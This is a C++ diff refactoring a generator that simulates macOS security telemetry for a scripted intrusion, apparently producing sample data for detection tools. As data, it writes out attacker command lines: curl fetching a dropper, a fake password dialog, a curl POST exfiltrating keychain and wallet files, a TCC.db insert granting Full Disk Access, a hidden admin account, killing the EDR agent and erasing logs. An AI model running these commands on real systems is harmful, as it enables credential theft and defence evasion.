@@ -5,7 +5,6 @@
 #include "Sample/SampleGenerator.h"
 
 #include <array>
-#include <functional>
 
 namespace SampleIncident {
 
@@ -21,6 +20,7 @@ constexpr std::string_view kNode = "/Local/Default";
 constexpr std::string_view kDatabase = "/var/db/dslocal/nodes/Default";
 
 constexpr std::uint32_t kRoot = 0;
+constexpr std::string_view kIncident = "B7C1D2E3-F4A5-4B6C-8D7E-9F0A1B2C3D4E";
 
 struct CastMember {
     std::optional<Proc> Generator::*slot;
@@ -32,10 +32,89 @@ struct CastMember {
 
 } // namespace
 
+// The processes the intruder works through, each filled in by the act that
+// starts it and read by the acts after it.
+struct Intruder {
+    Proc session; // the SSH session that logged in (act 4)
+    Proc shell; // its login shell (act 4)
+    Proc dropper; // the downloaded binary, running (act 6)
+    Proc sudo; // the granted sudo (act 9)
+    Proc rootShell; // the shell that sudo runs as root (act 9)
+};
+
 void Generator::run()
 {
-    // Act 0, the cast: processes that were running before the capture began.
-    // They are never forked or executed in it.
+    Intruder intruder;
+    gatherCast();
+    unlockScreen();
+    openTerminalLogin();
+    // Act 3, the owner's day.
+    routine(t + 9600);
+    guessSSHPasswords();
+    logInOverSSH(intruder);
+    discover(intruder);
+    dropDropper(intruder);
+    stealCredentials(intruder);
+    persistAsUser(intruder);
+    escalateWithSudo(intruder);
+    createHiddenAdmin(intruder);
+    enableHiddenAdmin(intruder);
+    persistAsRoot(intruder);
+    grantFullDiskAccess(intruder);
+    killSecurityAgent(intruder);
+    injectIntoSafari(intruder);
+    installProfile(intruder);
+    coverTracksAndLeave(intruder);
+    // Act 17.
+    routine(t + 3000);
+    remediateWithXProtect();
+    // Act 19: the day goes on; the dropper and the owner's processes never exit.
+    routine(t + 1800);
+}
+
+// A command step: spawn, a short pause, the command's own actions as the new
+// process, another pause, a clean exit.
+void Generator::command(const Proc& parent, std::string_view path, std::vector<std::string> args,
+    std::optional<std::uint32_t> uid, const std::function<void(const Proc&)>& actions)
+{
+    const Proc x = spawn(parent, path, std::move(args), {.uid = uid});
+    tick(0.005, 0.05);
+    if (actions)
+        actions(x);
+    tick(0.01, 0.3);
+    exit(x, 0);
+}
+
+// The copy of the dropper that the persistence items start.
+std::string Generator::persistedCopy() const
+{
+    return home + "/Library/Application Support/.helper/.updater";
+}
+
+// Background Task Management reports a launch item for the persisted copy.
+void Generator::addLaunchItem(const Proc& instigator, int itemType, int uid, std::string_view url)
+{
+    emit(btmAgent.value(), "btm_launch_item_add", 124,
+        Json::object({
+            {"instigator", procJSON(instigator)},
+            {"app", nullptr},
+            {"item",
+                Json::object({
+                    {"item_type", itemType},
+                    {"legacy", true},
+                    {"managed", false},
+                    {"uid", uid},
+                    {"item_url", url},
+                    {"app_url", nullptr},
+                })},
+            {"executable_path", persistedCopy()},
+        }));
+}
+
+// Act 0, the cast: processes that were running before the capture began. They
+// are never forked or executed in it.
+void Generator::gatherCast()
+{
     const std::string agentPath = "/Library/SystemExtensions/7A1F3E2B-1C4D-4E5F-8A9B-0C1D2E3F4A5B/"
         + std::string(kAgentBundleID) + ".systemextension/Contents/MacOS/" + std::string(kAgentBundleID);
     const std::array<CastMember, 11> cast = {{
@@ -87,28 +166,12 @@ void Generator::run()
             p.responsible = 1;
         this->*member.slot = std::move(p);
     }
+}
 
-    const std::string& h = home;
+// Act 1, screen unlock with Touch ID.
+void Generator::unlockScreen()
+{
     const std::string user(kUserName);
-    const std::string dropperURL = "http://" + std::string(kServer) + "/a/update";
-    const std::string uploadURL = "http://" + std::string(kServer) + "/u/7a1f";
-    const std::string persisted = h + "/Library/Application Support/.helper/.updater";
-    const std::string agentPlist = h + "/Library/LaunchAgents/com.apple.softwareupdate.agent.plist";
-
-    // A command step: spawn, a short pause, the command's own actions as the
-    // new process, another pause, a clean exit.
-    const auto command = [this](const Proc& parent, std::string_view path, std::vector<std::string> args,
-                             std::optional<std::uint32_t> uid = std::nullopt,
-                             const std::function<void(const Proc&)>& actions = {}) {
-        const Proc x = spawn(parent, path, std::move(args), {.uid = uid});
-        tick(0.005, 0.05);
-        if (actions)
-            actions(x);
-        tick(0.01, 0.3);
-        exit(x, 0);
-    };
-
-    // Act 1, screen unlock with Touch ID.
     const Proc& login = loginwindow.value();
     emit(login, "authentication", 111,
         Json::object({
@@ -126,8 +189,12 @@ void Generator::run()
     tick(0.2, 0.4);
     emit(login, "lw_session_unlock", 117, Json::object({{"username", user}, {"graphical_session_id", 257}}));
     tick(2, 4);
+}
 
-    // Act 2, the owner opens a Terminal login.
+// Act 2, the owner opens a Terminal login.
+void Generator::openTerminalLogin()
+{
+    const std::string user(kUserName);
     const Proc loginProcess = spawn(
         terminal.value(), "/usr/bin/login", {"login", "-pf", user}, {.uid = kRoot, .tty = "/dev/ttys001"});
     tick(0.02, 0.05);
@@ -141,11 +208,12 @@ void Generator::run()
         }));
     shell = spawn(loginProcess, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys001"});
     tick(1, 3);
+}
 
-    // Act 3, the owner's day.
-    routine(t + 9600);
-
-    // Act 4, password guessing over SSH, then the guessed login.
+// Act 4, password guessing over SSH...
+void Generator::guessSSHPasswords()
+{
+    const std::string user(kUserName);
     const std::array<std::string_view, 12> guesses = {"admin", "root", "wrenfold", "wrenfold", "test",
         "wrenfold", "admin", "wrenfold", "wrenfold", "user", "wrenfold", "wrenfold"};
     const Proc& daemon = sshd.value();
@@ -175,8 +243,14 @@ void Generator::run()
             background();
     }
     tick(30, 60);
-    const Proc remote
-        = spawn(daemon, "/usr/libexec/sshd-session", {"sshd-session: " + user + " [priv]"}, {.uid = kRoot});
+}
+
+// ...then the guessed login, and its shell.
+void Generator::logInOverSSH(Intruder& intruder)
+{
+    const std::string user(kUserName);
+    const Proc remote = spawn(
+        sshd.value(), "/usr/libexec/sshd-session", {"sshd-session: " + user + " [priv]"}, {.uid = kRoot});
     tick(1, 2);
     emit(remote, "openssh_login", 120,
         Json::object({
@@ -193,10 +267,14 @@ void Generator::run()
     remoteUser.uid = kUserID;
     remoteUser.auid = kUserID;
     remoteUser.asid = 100044;
-    const Proc z = spawn(remoteUser, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys004"});
+    intruder.session = remote;
+    intruder.shell = spawn(remoteUser, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys004"});
     tick(3, 6);
+}
 
-    // Act 5, discovery.
+// Act 5, discovery.
+void Generator::discover(const Intruder& intruder)
+{
     const std::array<std::vector<std::string>, 7> discovery = {{
         {"/usr/bin/whoami"},
         {"/usr/bin/id"},
@@ -209,22 +287,21 @@ void Generator::run()
     for (const auto& words : discovery) {
         std::vector<std::string> args = words;
         args.front() = std::string(lastComponent(words.front()));
-        command(z, words.front(), std::move(args));
+        command(intruder.shell, words.front(), std::move(args));
         tick(2, 7);
     }
+}
 
-    // Act 6, the dropper.
+// Act 6, the dropper: fetched, made executable, freed of quarantine, started.
+void Generator::dropDropper(Intruder& intruder)
+{
+    const Proc& z = intruder.shell;
+    const std::string dropperURL = "http://" + std::string(kServer) + "/a/update";
     command(z, "/bin/mkdir", {"mkdir", "-p", "/tmp/.cache"}, std::nullopt,
         [&](const Proc& x) { create(x, kStaging, 493); });
     tick(2, 4);
     command(z, "/usr/bin/curl", {"curl", "-fsSL", dropperURL, "-o", "/tmp/.cache/softwareupdated"},
-        std::nullopt, [&](const Proc& x) {
-            create(x, kDropper, 420);
-            tick(0.001, 0.01);
-            write(x, kDropper, 2418112);
-            tick(0.001, 0.01);
-            close(x, kDropper, true);
-        });
+        std::nullopt, [&](const Proc& x) { writeNewFile(x, kDropper, 420, 2418112); });
     tick(1, 3);
     command(z, "/bin/chmod", {"chmod", "+x", "/tmp/.cache/softwareupdated"}, std::nullopt,
         [&](const Proc& x) { setMode(x, kDropper); });
@@ -232,11 +309,17 @@ void Generator::run()
     command(z, "/usr/bin/xattr", {"xattr", "-d", "com.apple.quarantine", "/tmp/.cache/softwareupdated"},
         std::nullopt, [&](const Proc& x) { removeQuarantine(x, kDropper); });
     tick(2, 4);
-    const Proc m = spawn(z, kDropper, {std::string(kDropper), "--silent"},
+    intruder.dropper = spawn(z, kDropper, {std::string(kDropper), "--silent"},
         {.sign = Sign::unsigned_(), .cwd = std::string(kStaging)});
     tick(0.5, 1);
+}
 
-    // Act 7, credential theft by the dropper.
+// Act 7, credential theft by the dropper: a fake password prompt, the
+// keychain, browser and wallet files, an archive, an upload.
+void Generator::stealCredentials(const Intruder& intruder)
+{
+    const Proc& m = intruder.dropper;
+    const std::string uploadURL = "http://" + std::string(kServer) + "/u/7a1f";
     command(m, "/usr/bin/osascript",
         {"osascript", "-e",
             "display dialog \"macOS needs your password to finish installing Software Update.\" default "
@@ -253,7 +336,7 @@ void Generator::run()
              "/Library/Application Support/Exodus/exodus.wallet/seed.seco",
              "/Library/Group Containers/group.com.apple.notes/NoteStore.sqlite",
          }) {
-        const std::string file = h + std::string(suffix);
+        const std::string file = home + std::string(suffix);
         open(m, file, 1);
         tick(0.05, 0.3);
         close(m, file, false);
@@ -265,25 +348,27 @@ void Generator::run()
     tick(1, 2);
     command(m, "/usr/bin/curl", {"curl", "-s", "-X", "POST", "-F", "f=@/tmp/.cache/out.zip", uploadURL});
     tick(4, 9);
+}
 
-    // Act 8, persistence as the user.
-    create(m, persisted, 493);
+// Act 8, persistence as the user: a hidden copy of the dropper and a launch
+// agent that starts it.
+void Generator::persistAsUser(const Intruder& intruder)
+{
+    const Proc& m = intruder.dropper;
+    const std::string agentPlist = home + "/Library/LaunchAgents/com.apple.softwareupdate.agent.plist";
+    create(m, persistedCopy(), 493);
     tick(0.01, 0.02);
     emit(m, "copyfile", 110,
         Json::object({
             {"source", fileJSON(kDropper, FileKind::regular)},
             {"target_file", nullptr},
-            {"target_dir", fileJSON(h + "/Library/Application Support/.helper", FileKind::directory)},
+            {"target_dir", fileJSON(home + "/Library/Application Support/.helper", FileKind::directory)},
             {"target_name", ".updater"},
             {"mode", 493},
             {"flags", 0},
         }));
     tick(0.1, 0.3);
-    create(m, agentPlist, 420);
-    tick(0.001, 0.01);
-    write(m, agentPlist, 612);
-    tick(0.001, 0.01);
-    close(m, agentPlist, true);
+    writeNewFile(m, agentPlist, 420, 612);
     tick(0.2, 0.6);
     command(m, "/bin/launchctl", {"launchctl", "bootstrap", "gui/501", agentPlist});
     tick(0.1, 0.3);
@@ -294,27 +379,16 @@ void Generator::run()
         else
             agentURL.push_back(c);
     }
-    const auto launchItem = [&](const Proc& instigator, int itemType, int uid, std::string_view url) {
-        emit(btmAgent.value(), "btm_launch_item_add", 124,
-            Json::object({
-                {"instigator", procJSON(instigator)},
-                {"app", nullptr},
-                {"item",
-                    Json::object({
-                        {"item_type", itemType},
-                        {"legacy", true},
-                        {"managed", false},
-                        {"uid", uid},
-                        {"item_url", url},
-                        {"app_url", nullptr},
-                    })},
-                {"executable_path", persisted},
-            }));
-    };
-    launchItem(m, 3, 501, agentURL);
+    addLaunchItem(m, 3, 501, agentURL);
     tick(20, 40);
+}
 
-    // Act 9, privilege escalation: a rejected sudo, then a granted one.
+// Act 9, privilege escalation: a rejected sudo, then a granted one that runs
+// the intruder's root shell.
+void Generator::escalateWithSudo(Intruder& intruder)
+{
+    const std::string user(kUserName);
+    const Proc& z = intruder.shell;
     const auto sudoBody = [&](bool success, std::string_view commandLine) {
         return Json::object({
             {"success", success},
@@ -339,15 +413,19 @@ void Generator::run()
     emit(sudo1, "sudo", 131, sudoBody(false, "/bin/sh -c id"));
     exit(sudo1, 256);
     tick(10, 20);
-    const Proc sudo2
-        = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
+    intruder.sudo = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
     tick(1, 2);
-    emit(sudo2, "sudo", 131, sudoBody(true, "/bin/sh /tmp/.cache/i.sh"));
-    const Proc w = spawn(sudo2, "/bin/sh", {"/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
+    emit(intruder.sudo, "sudo", 131, sudoBody(true, "/bin/sh /tmp/.cache/i.sh"));
+    intruder.rootShell = spawn(intruder.sudo, "/bin/sh", {"/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
     tick(0.5, 1);
+}
 
-    // Act 10, the hidden administrator "support", written by opendirectoryd
-    // with each dscl or dseditgroup process as instigator.
+// Act 10, the hidden administrator "support", written by opendirectoryd with
+// each dscl or dseditgroup process as instigator: first the record and its
+// attributes...
+void Generator::createHiddenAdmin(const Intruder& intruder)
+{
+    const Proc& w = intruder.rootShell;
     const Proc& directory = opendirectoryd.value();
     {
         const Proc x = spawn(w, "/usr/bin/dscl", {"dscl", ".", "-create", "/Users/support"}, {.uid = kRoot});
@@ -388,6 +466,13 @@ void Generator::run()
         exit(x, 0);
         tick(0.2, 0.5);
     }
+}
+
+// ...then its password and its membership of the admin group.
+void Generator::enableHiddenAdmin(const Intruder& intruder)
+{
+    const Proc& w = intruder.rootShell;
+    const Proc& directory = opendirectoryd.value();
     {
         const Proc x = spawn(
             w, "/usr/bin/dscl", {"dscl", ".", "-passwd", "/Users/support", "********"}, {.uid = kRoot});
@@ -424,96 +509,110 @@ void Generator::run()
         exit(x, 0);
         tick(2, 5);
     }
+}
 
-    // Act 11, persistence as root: a launch daemon.
-    {
-        const std::string daemonPlist = "/Library/LaunchDaemons/com.apple.sysmond.plist";
-        const Proc x = spawn(w, "/bin/cp", {"cp", "/tmp/.cache/d.plist", daemonPlist}, {.uid = kRoot});
-        tick(0.01, 0.03);
-        create(x, daemonPlist, 420);
-        tick(0.001, 0.01);
-        write(x, daemonPlist, 701);
-        tick(0.001, 0.01);
-        close(x, daemonPlist, true);
-        exit(x, 0);
-        tick(0.2, 0.4);
-        launchItem(w, 4, 0, "file://" + daemonPlist);
-        tick(1, 3);
-    }
+// Act 11, persistence as root: a launch daemon.
+void Generator::persistAsRoot(const Intruder& intruder)
+{
+    const Proc& w = intruder.rootShell;
+    const std::string daemonPlist = "/Library/LaunchDaemons/com.apple.sysmond.plist";
+    const Proc x = spawn(w, "/bin/cp", {"cp", "/tmp/.cache/d.plist", daemonPlist}, {.uid = kRoot});
+    tick(0.01, 0.03);
+    writeNewFile(x, daemonPlist, 420, 701);
+    exit(x, 0);
+    tick(0.2, 0.4);
+    addLaunchItem(w, 4, 0, "file://" + daemonPlist);
+    tick(1, 3);
+}
 
-    // Act 12, Full Disk Access for the persisted copy, straight into the
-    // privacy database.
-    {
-        const std::string database = "/Library/Application Support/com.apple.TCC/TCC.db";
-        const std::string query = "INSERT OR REPLACE INTO access VALUES('kTCCServiceSystemPolicyAllFiles','"
-            + persisted + "',1,2,4,1,NULL,NULL,0,'UNUSED',NULL,0,1700000000,NULL,NULL,'UNUSED',0)";
-        const Proc x = spawn(w, "/usr/bin/sqlite3", {"sqlite3", database, query}, {.uid = kRoot});
-        tick(0.05, 0.1);
-        open(x, database, 3);
-        tick(0.1, 0.2);
-        emit(tccd.value(), "tcc_modify", 147,
-            Json::object({
-                {"service", "kTCCServiceSystemPolicyAllFiles"},
-                {"identity", persisted},
-                {"identity_type", 1},
-                {"update_type", 1},
-                {"instigator_token", token(x)},
-                {"instigator", procJSON(x)},
-                {"responsible_token", nullptr},
-                {"responsible", nullptr},
-                {"right", 2},
-                {"reason", 4},
-            }));
-        close(x, database, true);
-        exit(x, 0);
-        tick(2, 4);
-    }
+// Act 12, Full Disk Access for the persisted copy, straight into the privacy
+// database.
+void Generator::grantFullDiskAccess(const Intruder& intruder)
+{
+    const std::string persisted = persistedCopy();
+    const std::string database = "/Library/Application Support/com.apple.TCC/TCC.db";
+    const std::string query = "INSERT OR REPLACE INTO access VALUES('kTCCServiceSystemPolicyAllFiles','"
+        + persisted + "',1,2,4,1,NULL,NULL,0,'UNUSED',NULL,0,1700000000,NULL,NULL,'UNUSED',0)";
+    const Proc x
+        = spawn(intruder.rootShell, "/usr/bin/sqlite3", {"sqlite3", database, query}, {.uid = kRoot});
+    tick(0.05, 0.1);
+    open(x, database, 3);
+    tick(0.1, 0.2);
+    emit(tccd.value(), "tcc_modify", 147,
+        Json::object({
+            {"service", "kTCCServiceSystemPolicyAllFiles"},
+            {"identity", persisted},
+            {"identity_type", 1},
+            {"update_type", 1},
+            {"instigator_token", token(x)},
+            {"instigator", procJSON(x)},
+            {"responsible_token", nullptr},
+            {"responsible", nullptr},
+            {"right", 2},
+            {"reason", 4},
+        }));
+    close(x, database, true);
+    exit(x, 0);
+    tick(2, 4);
+}
 
-    // Act 13, the security agent is killed.
-    {
-        const Proc& agent = edr.value();
-        const Proc x = spawn(w, "/bin/kill", {"kill", "-9", std::to_string(agent.pid)}, {.uid = kRoot});
-        tick(0.01, 0.02);
-        emit(x, "signal", 31,
-            Json::object({{"sig", 9}, {"target", procJSON(agent)}, {"instigator", procJSON(x)}}));
-        exit(x, 0);
-        tick(0.02, 0.05);
-        exit(agent, 2304);
-        tick(3, 8);
-    }
+// Act 13, the security agent is killed.
+void Generator::killSecurityAgent(const Intruder& intruder)
+{
+    const Proc& agent = edr.value();
+    const Proc x
+        = spawn(intruder.rootShell, "/bin/kill", {"kill", "-9", std::to_string(agent.pid)}, {.uid = kRoot});
+    tick(0.01, 0.02);
+    emit(x, "signal", 31,
+        Json::object({{"sig", 9}, {"target", procJSON(agent)}, {"instigator", procJSON(x)}}));
+    exit(x, 0);
+    tick(0.02, 0.05);
+    exit(agent, 2304);
+    tick(3, 8);
+}
 
-    // Act 14, the dropper opens Safari's task port and injects a thread.
+// Act 14, the dropper opens Safari's task port and injects a thread.
+void Generator::injectIntoSafari(const Intruder& intruder)
+{
+    const Proc& m = intruder.dropper;
     emit(m, "get_task", 16, Json::object({{"target", procJSON(safari.value())}, {"type", 0}}));
     tick(0.01, 0.05);
     emit(m, "remote_thread_create", 97,
         Json::object({{"target", procJSON(safari.value())}, {"thread_state", nullptr}}));
     tick(5, 10);
+}
 
-    // Act 15, a configuration profile.
-    {
-        const Proc x = spawn(w, "/usr/bin/profiles",
-            {"profiles", "install", "-path", "/tmp/.cache/settings.mobileconfig"}, {.uid = kRoot});
-        tick(0.3, 0.8);
-        emit(x, "profile_add", 126,
-            Json::object({
-                {"instigator", procJSON(x)},
-                {"is_update", false},
-                {"instigator_token", token(x)},
-                {"profile",
-                    Json::object({
-                        {"identifier", "com.apple.softwareupdate.settings"},
-                        {"uuid", "9F3C2A1B-7D6E-4F5A-8B9C-0D1E2F3A4B5C"},
-                        {"install_source", 1},
-                        {"organization", "Apple Inc."},
-                        {"display_name", "macOS Update Settings"},
-                        {"scope", "System"},
-                    })},
-            }));
-        exit(x, 0);
-        tick(2, 5);
-    }
+// Act 15, a configuration profile.
+void Generator::installProfile(const Intruder& intruder)
+{
+    const Proc x = spawn(intruder.rootShell, "/usr/bin/profiles",
+        {"profiles", "install", "-path", "/tmp/.cache/settings.mobileconfig"}, {.uid = kRoot});
+    tick(0.3, 0.8);
+    emit(x, "profile_add", 126,
+        Json::object({
+            {"instigator", procJSON(x)},
+            {"is_update", false},
+            {"instigator_token", token(x)},
+            {"profile",
+                Json::object({
+                    {"identifier", "com.apple.softwareupdate.settings"},
+                    {"uuid", "9F3C2A1B-7D6E-4F5A-8B9C-0D1E2F3A4B5C"},
+                    {"install_source", 1},
+                    {"organization", "Apple Inc."},
+                    {"display_name", "macOS Update Settings"},
+                    {"scope", "System"},
+                })},
+        }));
+    exit(x, 0);
+    tick(2, 5);
+}
 
-    // Act 16, covering tracks and leaving.
+// Act 16, covering tracks and leaving.
+void Generator::coverTracksAndLeave(const Intruder& intruder)
+{
+    const std::string user(kUserName);
+    const Proc& w = intruder.rootShell;
+    const Proc& z = intruder.shell;
     command(w, "/usr/bin/log", {"log", "erase", "--all"}, kRoot);
     tick(1, 2);
     command(
@@ -523,36 +622,36 @@ void Generator::run()
             unlink(x, "/private/var/log/install.log");
         });
     exit(w, 0);
-    exit(sudo2, 0);
+    exit(intruder.sudo, 0);
     tick(2, 3);
-    command(z, "/bin/rm", {"rm", "-f", h + "/.zsh_history"}, std::nullopt,
-        [&](const Proc& x) { unlink(x, h + "/.zsh_history"); });
+    command(z, "/bin/rm", {"rm", "-f", home + "/.zsh_history"}, std::nullopt,
+        [&](const Proc& x) { unlink(x, home + "/.zsh_history"); });
     tick(1, 2);
     // Only the archive is unlinked: i.sh was never written.
     command(z, "/bin/rm", {"rm", "-rf", "/tmp/.cache/out.zip", "/tmp/.cache/i.sh"}, std::nullopt,
         [&](const Proc& x) { unlink(x, std::string(kStaging) + "/out.zip"); });
     tick(1, 2);
     exit(z, 0);
-    emit(remote, "openssh_logout", 121,
+    emit(intruder.session, "openssh_logout", 121,
         Json::object({
             {"source_address_type", 1},
             {"source_address", kOrigin},
             {"username", user},
             {"uid", 501},
         }));
-    exit(remote, 0);
+    exit(intruder.session, 0);
+}
 
-    // Act 17.
-    routine(t + 3000);
-
-    // Act 18, XProtect finds and removes the persisted copy.
-    const std::string_view incident = "B7C1D2E3-F4A5-4B6C-8D7E-9F0A1B2C3D4E";
+// Act 18, XProtect finds and removes the persisted copy.
+void Generator::remediateWithXProtect()
+{
+    const std::string persisted = persistedCopy();
     const Proc& remediator = xprotect.value();
     emit(remediator, "xp_malware_detected", 112,
         Json::object({
             {"signature_version", "5310"},
             {"malware_identifier", "MACOS.SOMA.AMOS"},
-            {"incident_identifier", incident},
+            {"incident_identifier", kIncident},
             {"detected_path", persisted},
             {"detected_executable", persisted},
         }));
@@ -561,16 +660,13 @@ void Generator::run()
         Json::object({
             {"signature_version", "5310"},
             {"malware_identifier", "MACOS.SOMA.AMOS"},
-            {"incident_identifier", incident},
+            {"incident_identifier", kIncident},
             {"action_type", "path_delete"},
             {"success", true},
             {"result_description", "Deleted"},
             {"remediated_path", persisted},
             {"remediated_process_audit_token", nullptr},
         }));
-
-    // Act 19: the day goes on; the dropper and the owner's processes never exit.
-    routine(t + 1800);
 }
 
 } // namespace SampleIncident
